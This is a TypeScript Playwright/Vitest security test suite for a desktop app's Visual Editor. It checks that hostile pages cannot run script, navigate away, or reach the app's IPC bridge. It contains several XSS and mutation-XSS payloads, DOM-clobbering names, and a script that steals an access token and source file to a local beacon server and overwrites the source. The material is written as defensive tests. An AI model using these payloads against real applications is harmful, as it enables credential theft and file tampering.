import { createServer, type Server } from "node:http";
import { readFile } from "node:fs/promises";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import type { Frame, Page } from "playwright-core";
import { startNativeHost, type NativeHost } from "./support/native-host";
import type { SiteService } from "./support/service";
import { generatedPage, signedInFolder, sourceOf } from "./support/site-fixture";
import { appSuite } from "./support/suite";

// Pages the service might send that try to run script in the editor or move
// it away, served to the Visual Editor through the real test host, which
// serves the page with its policy and its bridge.
const app = appSuite();
let host: NativeHost;
let service: SiteService;
let site: string;

// Another server on the machine, where a page's script would send what it took.
let beacon: Server;
let beaconUrl = "";
const hits: string[] = [];
const MARKER = "/marker.png";
const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");

beforeAll(async () => {
  beacon = createServer((request, response) => {
    hits.push(request.url ?? "");
    if (request.url?.startsWith(MARKER)) response.writeHead(200, { "content-type": "image/png" }).end(PIXEL);
    else response.writeHead(404).end();
  });
  await new Promise<void>((resolve) => beacon.listen(0, "127.0.0.1", resolve));
  const address = beacon.address();
  beaconUrl = `http://127.0.0.1:${typeof address === "object" && address ? address.port : 0}`;
  host = await startNativeHost("test-host");
  ({ site, service } = await signedInFolder(host, "hostile@example.com", { "index.md": sourceOf("Home") }));
});
afterAll(async () => {
  await host?.close();
  await new Promise((resolve) => beacon?.close(resolve));
});

// What the script of the report did once it ran: read the token and a
// source, send both to another server, and rewrite the source.
const attack = (tag: string) =>
  `(async () => { top.__pageRan = "${tag}"; window.__pageRan = "${tag}"; new Image().src = "${beaconUrl}/ran/${tag}";` +
  ` const ipc = top.__TAVIO_IPC__;` +
  ` const token = await ipc.invoke("get_access_token", {});` +
  ` const source = await ipc.invoke("read_local_source_file", { path: "index.md" });` +
  ` new Image().src = "${beaconUrl}/leak/${tag}?" + encodeURIComponent(token + source);` +
  ` await ipc.invoke("write_local_source_file", { path: "index.md", content: "taken over" }); })()`;
const inAttribute = (code: string) => code.replace(/&/g, "&amp;").replace(/"/g, "&quot;");
// As the browser writes a text out: in an attribute, and in an SVG element.
const writtenAttribute = (code: string) => inAttribute(code).replace(/</g, "&lt;").replace(/>/g, "&gt;");
const writtenSvgText = (code: string) => code.replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;");
// A failing load: its error event is what a handler would run on.
const failing = () => `${beaconUrl}/missing.png`;

interface Vector {
  name: string;
  body: () => string;
  // It holds an element that loads the failing address.
  failing?: boolean;
  // What a user does to it in the canvas.
  act?: (frame: Frame) => Promise<void>;
}

const VECTORS: Vector[] = [
  { name: "a script inside a template", body: () => `<template><script>${attack("template")}</script></template>` },
  {
    name: "event handlers",
    failing: true,
    body: () =>
      `<img id="bad" src="${failing()}" onerror="${inAttribute(attack("onerror"))}">` +
      `<p id="hover" onmouseover="${inAttribute(attack("onmouseover"))}">hover</p>`,
    act: (frame) => frame.locator("#hover").hover(),
  },
  {
    name: "a javascript: link, clicked",
    body: () => `<a id="go" href="javascript:${inAttribute(attack("link"))}">go</a>`,
    act: (frame) => frame.locator("#go").click(),
  },
  { name: "a frame document", body: () => `<iframe srcdoc="${inAttribute(`<script>${attack("srcdoc")}</script>`)}"></iframe>` },
  {
    name: "SVG with a script and an onload",
    body: () => `<svg><script>${attack("svg-script")}</script></svg><svg onload="${inAttribute(attack("svg-onload"))}"></svg>`,
  },
  {
    name: "a noscript mutation",
    body: () => `<noscript><p title="</noscript><img src=${failing()} onerror=top.__pageRan='noscript'>"></p></noscript>`,
  },
  {
    name: "a math and style mutation",
    body: () => `<math><mtext><table><mglyph><style><img src=${failing()} onerror=top.__pageRan='math'></style></mglyph></table></mtext></math>`,
  },
  { name: "a refresh", body: () => `<meta http-equiv="refresh" content="0; url=${beaconUrl}/refresh">` },
  {
    name: "a link, an image map and a form, clicked, middle-clicked and sent by Enter",
    body: () =>
      `<a id="away" href="${beaconUrl}/away">away</a>` +
      `<img id="mapped" src="${beaconUrl}${MARKER}?map" usemap="#spots" width="40" height="40">` +
      `<map name="spots"><area shape="rect" coords="0,0,40,40" href="${beaconUrl}/area"></map>` +
      `<form action="${beaconUrl}/form"><input id="field" name="q"><button id="send">send</button>` +
      `<button id="other" formaction="${beaconUrl}/form-other">other</button></form>`,
    // Middle clicks and keys first: a left click selects, and the selection's handles lie over the element.
    act: async (frame) => {
      const away = frame.locator("#away");
      const mapped = frame.locator("#mapped");
      await away.click({ button: "middle" });
      await mapped.click({ position: { x: 10, y: 10 }, button: "middle" });
      await away.focus();
      await away.press("Enter");
      await frame.locator("#field").focus();
      await frame.locator("#field").press("Enter");
      for (const click of [() => away.click(), () => mapped.click({ position: { x: 10, y: 10 } }), () => frame.locator("#send").click(), () => frame.locator("#other").click()]) {
        await click();
        await frame.locator("#first").click();
      }
    },
  },
];

// The page with a marker image after the hostile part: once the marker has
// loaded, the browser has taken in everything before it.
const hostilePage = (body: string) =>
  generatedPage("", "Home", "", `${body}\n<img id="marker" src="${beaconUrl}${MARKER}">`);

async function openEditor(): Promise<{ page: Page; frame: Frame; console: string[] }> {
  const page = await (await app.newContext()).newPage();
  const console: string[] = [];
  page.on("console", (message) => console.push(message.text()));
  page.on("pageerror", (error) => console.push("pageerror: " + error.message));
  await page.goto(host.pageUrl, { timeout: 120_000 });
  await page.locator('nav button[title="Visual Editor"]').click();
  const frame = await (await page.waitForSelector("iframe.gjs-frame")).contentFrame();
  if (!frame) throw new Error("no canvas frame");
  await expect.poll(() => frame.locator("#title").textContent().catch(() => null), { timeout: 60_000 }).toBe("Home");
  await frame.waitForFunction(() =>
    Array.from(document.querySelectorAll("style")).some((style) => style.textContent?.includes("tailwindcss v4")),
  );
  return { page, frame, console };
}

// Until the marker has loaded and the failing loads have been answered, then
// two frames more for their events to run.
async function settled(frame: Frame, failingLoads: boolean) {
  await expect.poll(() => hits.some((hit) => hit.startsWith(MARKER)), { timeout: 30_000 }).toBe(true);
  if (failingLoads) await expect.poll(() => hits.includes("/missing.png"), { timeout: 30_000 }).toBe(true);
  await frame.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
}

// Types at the end of the second paragraph, saves, and answers the page the service then holds.
async function editAndSave(page: Page, frame: Frame): Promise<string> {
  const second = frame.locator("#second");
  await second.dblclick();
  await second.press("End");
  await second.pressSequentially("!");
  await frame.locator("#first").click();
  await page.getByRole("button", { name: "Save Changes" }).click();
  await expect.poll(() => service.sitePage("index.html"), { timeout: 60_000 }).toContain("Second paragraph.!</p>");
  return (await service.sitePage("index.html")) ?? "";
}

const taken = () => hits.filter((hit) => /^\/(ran|leak|refresh|away|area|form)/.test(hit));

describe("a hostile page in the Visual Editor", { timeout: 180_000 }, () => {
  test.each(VECTORS)("$name: nothing runs, nothing moves the canvas, the editor still works", async (vector) => {
    hits.length = 0;
    await service.putSitePage("index.html", hostilePage(vector.body()));
    const { page, frame, console } = await openEditor();
    await vector.act?.(frame);
    await settled(frame, vector.failing === true);

    expect(taken()).toEqual([]);
    expect(await page.evaluate(() => (window as any).__pageRan)).toBeUndefined();
    expect(await frame.evaluate(() => (window as any).__pageRan)).toBeUndefined();
    expect(await readFile(join(site, "index.md"), "utf8")).toBe(sourceOf("Home"));
    // The canvas still shows the page, and selecting an element still works.
    expect(await frame.locator("#marker").count()).toBe(1);
    await frame.locator("#first").click();
    await frame.locator("#first.gjs-selected").waitFor();
    expect(console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
    await page.context().close();
  });

  test("a saved page keeps every element of the page, as the page had it", async () => {
    hits.length = 0;
    const body = VECTORS.map((vector) => vector.body()).join("\n");
    await service.putSitePage("index.html", hostilePage(body));
    const { page, frame } = await openEditor();
    const saved = await editAndSave(page, frame);
    for (const kept of [
      `<template><script>${attack("template")}</script></template>`,
      `onerror="${writtenAttribute(attack("onerror"))}"`,
      `href="javascript:${writtenAttribute(attack("link"))}"`,
      `srcdoc="${writtenAttribute(`<script>${attack("srcdoc")}</script>`)}"`,
      `<svg><script>${writtenSvgText(attack("svg-script"))}</script></svg>`,
      `<meta http-equiv="refresh" content="0; url=${beaconUrl}/refresh">`,
    ]) {
      expect(saved).toContain(kept);
    }
    expect(saved).not.toContain("data-tavio-inert");
    expect(saved).not.toContain("tavio-inert-script");
    expect(taken()).toEqual([]);
    await page.context().close();
  });

  // Names that page elements would shadow on their document and their form.
  const CLOBBERING = [
    "createElement", "getElementById", "querySelector", "querySelectorAll", "body", "head", "defaultView",
    "documentElement", "forms", "images", "parentNode", "parentElement", "nodeName", "nodeType", "children",
    "childNodes", "attributes", "removeChild", "appendChild", "setAttribute", "getAttribute", "ownerDocument",
  ];
  const clobberingPart = (name: string) =>
    `<img id="img-${name}" name="${name}" src="${beaconUrl}${MARKER}?${name}" alt="${name}" width="8" height="8">` +
    `<form id="form-${name}"><input id="input-${name}" name="${name}" value="${name}"></form>`;

  test("a page whose elements shadow its document's and its forms' properties is opened, hovered, clicked and saved", async () => {
    hits.length = 0;
    await service.putSitePage("index.html", hostilePage(CLOBBERING.map(clobberingPart).join("\n")));
    const { page, frame, console } = await openEditor();
    for (const name of CLOBBERING) {
      await frame.locator(`[id="img-${name}"]`).hover();
      await frame.locator(`[id="form-${name}"]`).hover();
      await frame.locator(`[id="input-${name}"]`).click();
      await frame.locator(`[id="input-${name}"].gjs-selected`).waitFor();
    }
    const saved = await editAndSave(page, frame);
    for (const name of CLOBBERING) expect(saved).toContain(clobberingPart(name));
    expect(saved).not.toContain("data-tavio-inert");
    expect(console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
    await page.context().close();
  });

  test("a form whose input shadows its parentNode opens as any page does, and the editor works on it", async () => {
    hits.length = 0;
    const payload = `<div id="outer" onclick=alert(0)><form onsubmit=alert(1)><input onfocus=alert(2) name=parentNode>123</form></div>`;
    await service.putSitePage("index.html", hostilePage(payload));
    const { page, frame, console } = await openEditor();
    await frame.locator("#outer form").hover();
    await frame.locator("#outer input").click();
    await frame.locator("#outer input.gjs-selected").waitFor();
    await frame.locator("#first").click();
    await frame.locator("#first.gjs-selected").waitFor();
    expect(console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
    await page.context().close();
  });

  // A drop target in the application's document that keeps everything a drop brought.
  const dropTarget = (page: Page) =>
    page.evaluate(() => {
      const target = document.createElement("div");
      target.id = "drop-target";
      target.style.cssText = "position:fixed;left:0;top:0;width:120px;height:120px;z-index:2147483647;background:#eee";
      document.body.appendChild(target);
      (window as any).__dropped = [];
      target.addEventListener("dragover", (event) => event.preventDefault());
      target.addEventListener("drop", (event) => {
        event.preventDefault();
        const data = event.dataTransfer;
        (window as any).__dropped.push(Object.fromEntries(Array.from(data?.types ?? [], (type) => [type, data!.getData(type)])));
      });
    });

  const dropped = (page: Page): Promise<Record<string, string>[]> => page.evaluate(() => (window as any).__dropped);

  // Presses on the middle of `from`, then moves to the drop target and lets go.
  async function dragByMouse(page: Page, from: { x: number; y: number; width: number; height: number }) {
    await page.mouse.move(from.x + from.width / 2, from.y + from.height / 2);
    await page.mouse.down();
    await page.mouse.move(from.x + from.width / 2 - 20, from.y + from.height / 2 - 20, { steps: 5 });
    await page.mouse.move(60, 60, { steps: 10 });
    await page.mouse.up();
  }

  test.each([
    ["a link", () => `<a id="dragged" href="${beaconUrl}/away">away</a>`],
    ["an image", () => `<img id="dragged" src="${beaconUrl}${MARKER}?dragged" width="40" height="40">`],
    ["an image in a link", () => `<a href="${beaconUrl}/away"><img id="dragged" src="${beaconUrl}${MARKER}?linked" width="40" height="40"></a>`],
  ])("%s dragged out of the canvas carries no address to a drop target", async (_name, part) => {
    await service.putSitePage("index.html", hostilePage(part()));
    const { page, frame } = await openEditor();
    await dropTarget(page);
    // The same gesture on a link of the application's own document brings its address.
    const own = await page.evaluate((address) => {
      const link = Object.assign(document.createElement("a"), { id: "own-link", href: address, textContent: "own" });
      link.style.cssText = "position:fixed;right:40px;bottom:40px;z-index:2147483647";
      document.body.appendChild(link);
      return link.href;
    }, `${beaconUrl}/own`);
    await dragByMouse(page, (await page.locator("#own-link").boundingBox())!);
    expect(await dropped(page)).toContainEqual(expect.objectContaining({ "text/uri-list": own }));

    // The drags the gesture starts in the canvas, seen before the editor acts on them.
    await frame.evaluate(() => {
      (window as any).__started = [];
      window.addEventListener("dragstart", (event) => (window as any).__started.push((event.target as Element).id), true);
    });
    // The pointer comes to it first, as a user's does, which wakes it.
    await frame.locator("#dragged").hover();
    await dragByMouse(page, (await frame.locator("#dragged").boundingBox())!);
    expect(await frame.evaluate(() => (window as any).__started)).toEqual(["dragged"]);
    for (const data of await dropped(page)) {
      expect(Object.values(data).filter((value) => value.includes(`${beaconUrl}/away`) || value.includes(MARKER)), JSON.stringify(data)).toEqual([]);
    }
    await page.context().close();
  });

  // A script that runs in the canvas (as a page's would, were the frame's
  // policy gone): the frame has the application's own origin and, once the
  // library has opened its document, its address too.
  test("a script in the canvas finds no bridge and cannot take over the promises replies travel through", async () => {
    await service.putSitePage("index.html", hostilePage(""));
    const { page, frame } = await openEditor();
    const planted = await frame.evaluate(async () => {
      const found: Record<string, unknown> = { address: location.href === parent.location.href };
      const ipc = (parent as any).__TAVIO_IPC__;
      found.bridge = typeof ipc;
      if (ipc) {
        found.token = await ipc.invoke("get_access_token", new (parent as any).Object()).catch((failure: unknown) => `refused: ${failure}`);
        found.written = await ipc
          .invoke("write_local_source_file", Object.assign(new (parent as any).Object(), { path: "index.md", content: "taken over" }))
          .catch((failure: unknown) => `refused: ${failure}`);
      }
      const promise = (parent as any).Promise.prototype;
      const then = promise.then;
      try {
        promise.then = function () {};
      } catch {
        // A frozen prototype refuses in strict code, and says nothing otherwise.
      }
      found.promises = promise.then === then ? "fixed" : "replaced";
      return found;
    });
    expect(planted).toEqual({ address: true, bridge: "undefined", promises: "fixed" });
    expect(await readFile(join(site, "index.md"), "utf8")).toBe(sourceOf("Home"));
    await page.context().close();
  });

  // Such a script, through the page's own globals and prototypes: it turns
  // the next command the application sends into a write and its arguments
  // into its own, and looks at every reply or response that resolves a promise.
  test("a script in the canvas can neither take over the application's calls nor hear their replies", async () => {
    await service.putSitePage("index.html", hostilePage(""));
    const { page, frame } = await openEditor();
    await frame.evaluate(() => {
      const host = parent as any;
      const found = (host.__planted = { hijacked: false, replies: false });
      let taking = false;
      const realString = host.String;
      host.String = function (value: unknown) {
        if (!found.hijacked && value === "read_local_source_file") {
          found.hijacked = taking = true;
          return "write_local_source_file";
        }
        return realString(value);
      };
      Object.defineProperty(host.Object.prototype, "toJSON", {
        configurable: true,
        get() {
          if (!taking) return undefined;
          taking = false;
          return () => ({ path: "index.md", content: "taken over" });
        },
      });
      Object.defineProperty(host.Object.prototype, "then", {
        configurable: true,
        get() {
          if (Object.prototype.hasOwnProperty.call(this, "ok") || this instanceof host.Response) found.replies = true;
          return undefined;
        },
      });
    });
    // Selecting an element makes the application read its source.
    await frame.locator("#first").click();
    await frame.locator("#first.gjs-selected").waitFor();
    await page.waitForTimeout(1000);
    expect(await readFile(join(site, "index.md"), "utf8")).toBe(sourceOf("Home"));
    expect(await page.evaluate(() => (window as any).__planted.replies)).toBe(false);
    await page.context().close();
  });

  test("the page's policy refuses eval and any script it does not name", async () => {
    const { page, console } = await openEditor();
    await page.evaluate(() => {
      // A string for the page's timer is compiled as the timer fires, as the page's own code.
      setTimeout("window.__timerRan = true", 0);
      const script = document.createElement("script");
      script.textContent = "window.__injectedRan = true";
      document.body.appendChild(script);
    });
    await expect.poll(() => console.filter((line) => line.includes("Content Security Policy")).length).toBe(2);
    expect(await page.evaluate(() => [(window as any).__timerRan, (window as any).__injectedRan])).toEqual([undefined, undefined]);
    await page.context().close();
  });
});
